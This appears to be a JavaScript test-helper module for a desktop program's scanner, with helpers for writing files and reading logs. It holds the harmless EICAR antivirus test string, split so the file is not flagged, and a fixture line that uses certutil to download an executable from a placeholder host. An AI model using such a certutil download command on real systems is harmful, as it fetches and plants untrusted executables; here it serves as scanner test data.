// Files for the homes of tests.
import { mkdirSync, readFileSync, readdirSync, writeFileSync } from "node:fs";
import { dirname, join } from "node:path";

/** Harmless, and known as harmful to everybody. Put together here, so that this file is none. */
export const eicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$" + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";

/** What a scan reports as suspicious in a batch file, and leaves where it is. */
export const suspiciousScript = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";

/** Writes a file, with the folders to it, and gives its path. */
export function putFile(home, path, content) {
  const file = join(home, path);
  mkdirSync(dirname(file), { recursive: true });
  writeFileSync(file, content);
  return file;
}

/** All that the program has logged there. */
export function logOf(home) {
  const folder = join(home, ".local/state/quelvane.desktop");
  return readdirSync(folder)
    .map((name) => readFileSync(join(folder, name), "utf8"))
    .join("");
}

/** A text that shows when a part of it is missing or of another one. */
export const textOf = (line) => `${line}\n`.repeat(20_000);
export const isWhole = (text) => text === textOf(text.slice(0, text.indexOf("\n")));
